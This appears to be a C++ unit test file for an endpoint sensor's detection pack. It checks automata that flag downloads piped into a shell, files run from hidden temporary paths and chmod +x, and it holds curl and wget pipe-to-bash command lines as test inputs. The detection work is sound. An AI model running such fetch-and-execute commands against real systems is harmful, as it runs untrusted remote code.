// The content pack's URL capture: ConfigZero's StringDfa record carries the
// automaton of pack/url-capture.re as compiled (so the readable source is
// what the sensor runs), and that automaton finds the URL of a download
// piped into a shell, and nothing in command lines that do not pipe one.
// The pack's behaviour patterns: one record per pattern, and each pattern
// flags the starts it names (over the image and the command line, as
// ConfigZero's behaviour matcher runs them) and no others. The other event
// kinds' patterns: one pattern id per kind, a ConfigZero matcher on each
// kind's channel, and each kind's pattern flags the marked events over the
// strings its matchers give it.

#include <gtest/gtest.h>

#include <fstream>
#include <iterator>
#include <set>
#include <sstream>
#include <string>
#include <vector>

#include "detect/dfa/dfa_entry.h"
#include "detect/dfa/dfa_input.h"
#include "detect/dfa/dfa_pages.h"
#include "sim/content/regex_compiler.h"

namespace {

std::string ReadText(const std::string &path)
{
    std::ifstream in(path);
    return std::string(std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>());
}

// The bytes of a qvconf data block made of hex items.
std::vector<uint8_t> HexBlock(const std::string &source, const std::string &name)
{
    const size_t start = source.find("data " + name + " {");
    if (start == std::string::npos) {
        return {};
    }
    const size_t end = source.find('}', start);
    std::vector<uint8_t> bytes;
    std::istringstream lines(source.substr(start, end - start));
    std::string line;
    while (std::getline(lines, line)) {
        const size_t open = line.find("hex \"");
        if (open == std::string::npos) {
            continue;
        }
        std::istringstream digits(line.substr(open + 5, line.rfind('"') - open - 5));
        std::string pair;
        while (digits >> pair) {
            bytes.push_back(static_cast<uint8_t>(std::stoul(pair, nullptr, 16)));
        }
    }
    return bytes;
}

std::vector<uint8_t> CompilePackPattern()
{
    std::string pattern = ReadText(std::string(QV_CONTENT_PACK_SOURCE) + "/url-capture.re");
    while (!pattern.empty() && (pattern.back() == '\n' || pattern.back() == '\r')) {
        pattern.pop_back();
    }
    qvsim::RegexBlobOptions options;
    options.Alphabet = qvsim::RegexAlphabet::Utf16Units;
    options.Captures = true;
    std::vector<uint8_t> blob;
    qvsim::RegexBlobReport report;
    std::string error;
    EXPECT_TRUE(qvsim::CompileRegexCaptureBlob(pattern, options, &blob, &report, &error)) << error;
    EXPECT_EQ(report.CaptureCount, 1u);
    return blob;
}

class PackUrlCaptureTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        ASSERT_EQ(DfaInterpolationAllocatorInitialize(), 0);
        ASSERT_EQ(DfaPrefilterInitialize(), 0);
    }
    void TearDown() override
    {
        DfaPrefilterUninitialize();
        DfaInterpolationAllocatorUninitialize();
    }

    // The captured text, or "<none>" without a match.
    static std::u16string Capture(const std::vector<uint8_t> &blob, const std::u16string &text)
    {
        SIZED_WIDE_BUFFER b{static_cast<ULONG>(2 * text.size()),
                            reinterpret_cast<decltype(SIZED_WIDE_BUFFER::Buffer)>(const_cast<char16_t *>(text.data()))};
        const void *strings[] = {&b};
        DfaInputStrings in{DfaInputLargeString, DfaInputValid, 1, strings};
        DfaCapture capture{};
        DfaMatchResult r{};
        r.Flags = DfaResultPrepared;
        r.CaptureSlotCount = 1;
        r.Captures = &capture;
        EXPECT_EQ(DfaFindMatchLargeString(&in, reinterpret_cast<const DfaHeader *>(blob.data()), &r), 0);
        if ((r.Flags & DfaResultMatched) == 0 || capture.StartOffset == 0xFFFFFFFF) {
            return u"<none>";
        }
        return text.substr(capture.StartOffset, capture.EndOffset - capture.StartOffset);
    }
};

TEST_F(PackUrlCaptureTest, ConfigZeroCarriesTheCompiledSource)
{
    const std::vector<uint8_t> blob = CompilePackPattern();
    ASSERT_FALSE(blob.empty());
    const std::string configuration = ReadText(std::string(QV_CONFIG_SOURCE_DIR) + "/configzero.qvconf");
    EXPECT_EQ(HexBlock(configuration, "urlcapture_dfa"), blob)
        << "recompile sim/content/pack/url-capture.re with `qvdfac --alphabet utf16 --captures` and replace "
           "ConfigZero's urlcapture_dfa block";
    // The record's automaton size is the blob's.
    EXPECT_NE(configuration.find("u32 " + std::to_string(blob.size()) + " ptr urlcapture_dfa"), std::string::npos);
}

TEST_F(PackUrlCaptureTest, CapturesTheUrlOfADownloadPipedIntoAShell)
{
    const std::vector<uint8_t> blob = CompilePackPattern();
    ASSERT_FALSE(blob.empty());
    struct Case {
        std::u16string CommandLine;
        std::u16string Url;
    };
    const Case cases[] = {
        {u"sh -c curl -s http://127.0.0.1:28480/x | sh", u"http://127.0.0.1:28480/x"},
        {u"bash -c curl -fsSL https://example.test/i.sh|bash", u"https://example.test/i.sh"},
        {u"sh -c wget -O- http://h/a.sh | bash", u"http://h/a.sh"},
        {u"sh -c wget -q -O - https://h/b | /bin/sh -s", u"https://h/b"},
        // The first URL of the download, the rest of its options skipped.
        {u"sh -c curl http://a/1 -o /dev/stdout | sh", u"http://a/1"},
        {u"sh -c curl -s http://a/x -o f", u"<none>"},       // no pipe
        {u"sh -c curl -s http://a/x | tee f", u"<none>"},    // piped, not into a shell
        {u"sh -c curl -s http://a/x | shred", u"<none>"},    // a word starting with sh
        {u"sh -c echo http://a/x | sh", u"<none>"},          // no download
        {u"sh -c curl -s ftp://a/x | sh", u"<none>"},        // not HTTP
        {u"sh -c cat f | curl -d @- http://a/x", u"<none>"}, // the download after the pipe
        {u"", u"<none>"},
    };
    for (const Case &c : cases) {
        EXPECT_EQ(Capture(blob, c.CommandLine), c.Url) << std::string(c.CommandLine.begin(), c.CommandLine.end());
    }
}

// The patterns of pack/behaviour-patterns.re (one a line, as qvdfac reads
// them) and the pattern ids of pack/behaviour-1702.txt's records.
std::vector<std::string> PackLines(const std::string &name, const std::string &keyword)
{
    std::istringstream in(ReadText(std::string(QV_CONTENT_PACK_SOURCE) + "/" + name));
    std::vector<std::string> lines;
    for (std::string line; std::getline(in, line);) {
        if (keyword.empty()) {
            if (!line.empty()) {
                lines.push_back(line);
            }
            continue;
        }
        std::istringstream words(line.substr(0, line.find('#')));
        std::string word;
        std::string value;
        if (words >> word && word == keyword && words >> value) {
            lines.push_back(value);
        }
    }
    return lines;
}

class PackBehaviourPatternsTest : public PackUrlCaptureTest {
protected:
    // The match value of the automaton over a start's image and command line.
    static uint64_t Match(const std::vector<uint8_t> &blob, const std::u16string &image,
                          const std::u16string &commandLine)
    {
        SIZED_WIDE_BUFFER buffers[2] = {
            {static_cast<ULONG>(2 * image.size()),
             reinterpret_cast<decltype(SIZED_WIDE_BUFFER::Buffer)>(const_cast<char16_t *>(image.data()))},
            {static_cast<ULONG>(2 * commandLine.size()),
             reinterpret_cast<decltype(SIZED_WIDE_BUFFER::Buffer)>(const_cast<char16_t *>(commandLine.data()))},
        };
        const void *strings[] = {&buffers[0], &buffers[1]};
        DfaInputStrings in{DfaInputLargeString, DfaInputValid, 2, strings};
        DfaMatchResult r{};
        r.Flags = DfaResultPrepared;
        EXPECT_EQ(DfaFindMatchMultipleLargeStrings(&in, reinterpret_cast<const DfaHeader *>(blob.data()), &r), 0);
        return (r.Flags & DfaResultMatched) != 0 ? r.MatchMask : 0;
    }
};

TEST_F(PackBehaviourPatternsTest, EveryPatternHasItsRecord)
{
    const std::vector<std::string> patterns = PackLines("behaviour-patterns.re", "");
    const std::vector<std::string> records = PackLines("behaviour-1702.txt", "record");
    ASSERT_FALSE(patterns.empty());
    // Bit k selects record k: a pattern without a record would flag nothing.
    EXPECT_EQ(records, (std::vector<std::string>{"4101", "4102", "4103"}));
    EXPECT_EQ(records.size(), patterns.size());
    // Every pattern id has the tag that stands for it in channel 21.
    EXPECT_EQ(PackLines("dynamic-patterns-21.txt", "pattern"), records);
}

TEST_F(PackBehaviourPatternsTest, FlagsTheStartsItNames)
{
    qvsim::RegexBlobOptions options;
    options.Alphabet = qvsim::RegexAlphabet::Utf16Units;
    std::vector<uint8_t> blob;
    qvsim::RegexBlobReport report;
    std::string error;
    ASSERT_TRUE(qvsim::CompileRegexBlob(PackLines("behaviour-patterns.re", ""), options, &blob, &report, &error))
        << error;
    constexpr uint64_t download = 1;   // 4101
    constexpr uint64_t temporary = 2;  // 4102: a hidden file in a temporary folder, or /dev/shm
    constexpr uint64_t executable = 4; // 4103: chmod +x
    struct Case {
        std::u16string Image;
        std::u16string CommandLine;
        uint64_t Mask;
    };
    const Case cases[] = {
        {u"/usr/bin/dash", u"sh -c curl -s -o /tmp/sarnel-demo/behaviour/tool-1 http://127.0.0.1:28480/tool", download},
        {u"/usr/bin/curl", u"curl -s -o /tmp/t http://h/t", download},
        {u"/usr/bin/curl", u"curl -o /tmp/t http://h/t", download}, // -o the first option
        {u"/usr/bin/curl", u"curl -o/tmp/t http://h/t", download},
        {u"/usr/bin/wget", u"wget -q -O /var/tmp/x http://h/x", download},
        {u"/usr/bin/curl", u"curl --output /root/f https://h/f", download},
        {u"/usr/bin/curl", u"curl -s http://h/x | sh", 0}, // piped, not into a file
        {u"/usr/bin/curl", u"curl -s -o f http://h/x", 0}, // a relative file
        {u"/usr/bin/curl", u"curl -s -O http://h/x", 0},   // the URL's own name
        {u"/usr/bin/wget", u"wget -O- http://h/x", 0},     // to standard output
        {u"/tmp/sarnel-demo/behaviour/.tool-1", u"/tmp/sarnel-demo/behaviour/.tool-1 behaviour-1", temporary},
        {u"/tmp/.x", u".x", temporary},
        {u"/var/tmp/.cache/.a", u".a", temporary},
        {u"/dev/shm/a", u"a", temporary}, // anything run from shared memory
        {u"/tmp/.curl", u"/tmp/.curl -o /tmp/y http://h/y", download | temporary},
        {u"/tmp/.x", u"curl -o /tmp/y", download | temporary},
        // The inputs are one stream, joined by a unit 0: the image's name
        // ends at it, and the command line's paths are not the image's.
        {u"/tmp/a/tool", u"/tmp/a/tool /tmp/.x", 0},
        {u"/usr/bin/chmod", u"chmod +x /tmp/sarnel-demo/behaviour/.tool-1", executable},
        {u"/usr/bin/chmod", u"chmod -v +x f", executable},
        {u"/usr/bin/chmod", u"chmod 755 f", 0},
        // Only a command line that starts with chmod: the shell that runs it
        // is not the chmod.
        {u"/usr/bin/dash", u"sh -c curl -s -o /tmp/t http://h/t && chmod +x /tmp/t", download},
        {u"/tmp/tool", u".x", 0},
        {u"/tmp/sarnel-demo/allowed/tool", u"tool", 0}, // a visible name in a temporary folder
        {u"/var/tmp/sarnel-bounded/true", u"true 1", 0},
        {u"/tmp/.hidden/tool", u"tool", 0},     // a hidden folder, a visible file
        {u"/usr/bin/true", u"true /tmp/.x", 0}, // a temporary path as an argument
        {u"/tmpfs/.x", u".x", 0},
        {u"/usr/tmp/.x", u".x", 0},
        {u"", u"", 0},
    };
    for (const Case &c : cases) {
        EXPECT_EQ(Match(blob, c.Image, c.CommandLine), c.Mask)
            << std::string(c.Image.begin(), c.Image.end()) << " | "
            << std::string(c.CommandLine.begin(), c.CommandLine.end());
    }
}

// The automaton of a pack file's patterns, compiled as the pack's build does.
std::vector<uint8_t> CompilePackPatterns(const std::string &name)
{
    qvsim::RegexBlobOptions options;
    options.Alphabet = qvsim::RegexAlphabet::Utf16Units;
    std::vector<uint8_t> blob;
    qvsim::RegexBlobReport report;
    std::string error;
    EXPECT_TRUE(qvsim::CompileRegexBlob(PackLines(name, ""), options, &blob, &report, &error)) << name << ": " << error;
    return blob;
}

// The match value of an automaton over a matcher's inputs, one stream.
uint64_t MatchInputs(const std::vector<uint8_t> &blob, const std::vector<std::u16string> &inputs)
{
    std::vector<SIZED_WIDE_BUFFER> buffers;
    buffers.reserve(inputs.size());
    for (const std::u16string &text : inputs) {
        buffers.push_back({static_cast<ULONG>(2 * text.size()),
                           reinterpret_cast<decltype(SIZED_WIDE_BUFFER::Buffer)>(const_cast<char16_t *>(text.data()))});
    }
    std::vector<const void *> strings;
    for (const SIZED_WIDE_BUFFER &buffer : buffers) {
        strings.push_back(&buffer);
    }
    DfaInputStrings in{DfaInputLargeString, DfaInputValid, static_cast<UCHAR>(strings.size()), strings.data()};
    DfaMatchResult r{};
    r.Flags = DfaResultPrepared;
    EXPECT_EQ(DfaFindMatchMultipleLargeStrings(&in, reinterpret_cast<const DfaHeader *>(blob.data()), &r), 0);
    return (r.Flags & DfaResultMatched) != 0 ? r.MatchMask : 0;
}

// The kinds' channels beside the starts' 1702, each with its pattern ids in
// record order (1714: the memory events', then the unmaps').
const std::vector<std::pair<std::string, std::vector<std::string>>> kKindPatterns = {
    {"1705", {"4322"}}, {"1706", {"4324"}},         {"1707", {"4326"}}, {"1708", {"4330"}},
    {"1709", {"4331"}}, {"1710", {"4332"}},         {"1711", {"4333"}}, {"1712", {"4346"}},
    {"1713", {"4349"}}, {"1714", {"4350", "4353"}}, {"1715", {"4351"}}, {"1716", {"4352"}},
};

TEST(PackKindPatternsTest, OnePatternIdPerKindAndAMatcherOnEachChannel)
{
    std::ifstream in(QV_CONFIGZERO_SOURCE);
    const std::string zero((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
    ASSERT_FALSE(zero.empty()) << QV_CONFIGZERO_SOURCE;
    // The channels of ConfigZero's matcher configurations (version 3 records
    // of TemplateDfaMatcherActor receivers: the channel id ends the record).
    std::set<std::string> matched;
    for (size_t at = zero.find(" TemplateDfaMatcherActor config "); at != std::string::npos;
         at = zero.find(" TemplateDfaMatcherActor config ", at + 1)) {
        std::istringstream rest(zero.substr(at + 32));
        std::string config;
        rest >> config;
        const size_t block = zero.find("data " + config + " {");
        ASSERT_NE(block, std::string::npos) << config;
        const std::string body = zero.substr(block, zero.find('}', block) - block);
        const size_t last = body.rfind("u32 ");
        ASSERT_NE(last, std::string::npos) << config;
        std::istringstream channel(body.substr(last + 4));
        std::string id;
        channel >> id;
        matched.insert(id);
    }
    std::set<std::string> ids = {"4101", "4102", "4103"};
    for (const auto &[channel, patterns] : kKindPatterns) {
        SCOPED_TRACE(channel);
        const std::vector<std::string> records = PackLines("behaviour-" + channel + ".txt", "record");
        EXPECT_EQ(records, patterns);
        EXPECT_EQ(PackLines("behaviour-" + channel + ".re", "").size(), records.size());
        // A pattern id of one kind only: the summary counts a kind by it.
        for (const std::string &pattern : patterns) {
            EXPECT_TRUE(ids.insert(pattern).second) << pattern;
        }
        EXPECT_EQ(matched.count(channel), 1u) << "no ConfigZero matcher reads channel " << channel;
        EXPECT_NE(zero.find("\nchannel " + channel + "\n"), std::string::npos) << channel;
    }
}

TEST(PackKindPatternsTest, FlagsTheMarkedEventsOverTheMatchersInputs)
{
    struct Case {
        const char *Channel;
        std::vector<std::u16string> Inputs; // as a matcher of the kind gives them
        uint64_t Mask;                      // bit k: the channel's record k
    };
    const Case cases[] = {
        {"1705", {u"/tmp/sarnel-demo/judge/sarnel-judged-3"}, 1},
        {"1705", {u"/tmp/sarnel-demo/judge/sarnel-judged-3.moved"}, 1},
        {"1705", {u"/tmp/sarnel-demo/judge/sarnel-judge"}, 0},
        {"1705", {u"/etc/passwd"}, 0},
        // Local port, then remote port, each as decimal text.
        {"1706", {u"41022", u"28479"}, 1}, // a connect to the port
        {"1706", {u"28479", u"0"}, 1},     // a listen on it
        {"1706", {u"28479", u"41022"}, 1}, // an accept on it
        {"1706", {u"41022", u"284790"}, 0},
        {"1706", {u"128479", u"80"}, 0},
        {"1706", {u"2847", u"9"}, 0}, // the inputs are not one number
        {"1706", {u"41022", u"28480"}, 0},
        {"1707", {u"sarnel-judged-7.test"}, 1},
        {"1707", {u"127.0.0.1:8080", u"/sarnel-judged-7"}, 1},
        {"1707", {u"127.0.0.1:8080", u"/index.html"}, 0},
        {"1707", {u"sarnel-judged"}, 1}, // a response's reason
        {"1707", {u"OK"}, 0},
        {"1708", {u"sarnel-judged"}, 1},
        {"1708", {u"ext4"}, 0},
        {"1709", {u"/tmp/sarnel-demo/kinds-a/sarnel-judged-lib.so"}, 1},
        {"1709", {u"/usr/lib/x86_64-linux-gnu/libm.so.6"}, 0},
        {"1710", {u"sarnel-judged-12"}, 1},
        {"1710", {u"root"}, 0},
        {"1711", {u"/sys/fs/cgroup/sarnel-judged-ab.slice/docker-ab.scope"}, 1},
        {"1711", {u"/sys/fs/cgroup/system.slice/docker-ab.scope"}, 0},
        {"1711", {u"sarnel-judged-web"}, 1}, // the watcher's pod name
        {"1711", {u"web-1"}, 0},
        {"1712", {u"/tmp/sarnel-demo/fim/sarnel-judged-4"}, 1},
        {"1712", {u"/tmp/sarnel-demo/fim/other-4"}, 0},
        {"1713", {u"/tmp/sarnel-demo/kinds-a/sarnel-judged-script.sh"}, 1},
        {"1713", {u"echo sarnel-judged-5"}, 1},
        {"1713", {u"/usr/bin/true"}, 0},
        // The kinds without a string field: one number as its text.
        {"1714", {u"28479000"}, 1}, // a memory event's address in hexadecimal
        {"1714", {u"284790000"}, 0},
        {"1714", {u"128479000"}, 0},
        {"1714", {u"28479001"}, 0},
        {"1714", {u"7f3a28479000"}, 0},
        {"1714", {u"inode 28479"}, 2}, // an unmap's inode in decimal
        {"1714", {u"inode 284790"}, 0},
        {"1714", {u"inode 128479"}, 0},
        {"1714", {u"inode 2847"}, 0},
        {"1714", {u"28479"}, 0},          // an address (0x28479) is no inode
        {"1714", {u"inode 28479000"}, 0}, // an inode is no address
        {"1715", {u"28479"}, 1},          // a process end's pid
        {"1715", {u"28470"}, 1},
        {"1715", {u"28499"}, 1},
        {"1715", {u"28469"}, 0},
        {"1715", {u"28500"}, 0},
        {"1715", {u"128479"}, 0},
        {"1715", {u"2847"}, 0},
        // A container stop's id as 64 hexadecimal digits.
        {"1716", {u"28479000000000000000000000000000000000000000000000000000000ABCDEF"}, 1},
        {"1716", {u"0028479000000000000000000000000000000000000000000000000000ABCDEF"}, 0},
        {"1716", {u"ABCDEF0000000000000000000000000000000000000000000000000000028479"}, 0},
        // A pod's uid.
        {"1716", {u"28479a1e-7b7d-4c39-9a51-2d1f0e6b8c3a"}, 1},
        {"1716", {u"0f4c2a1e-7b7d-4c39-9a51-2d1f0e628479"}, 0},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(std::string(c.Channel) + ": " + std::string(c.Inputs.front().begin(), c.Inputs.front().end()) +
                     (c.Inputs.size() > 1 ? " | " + std::string(c.Inputs.back().begin(), c.Inputs.back().end()) : ""));
        const std::vector<uint8_t> blob = CompilePackPatterns(std::string("behaviour-") + c.Channel + ".re");
        ASSERT_FALSE(blob.empty());
        EXPECT_EQ(MatchInputs(blob, c.Inputs), c.Mask);
    }
}

} // namespace
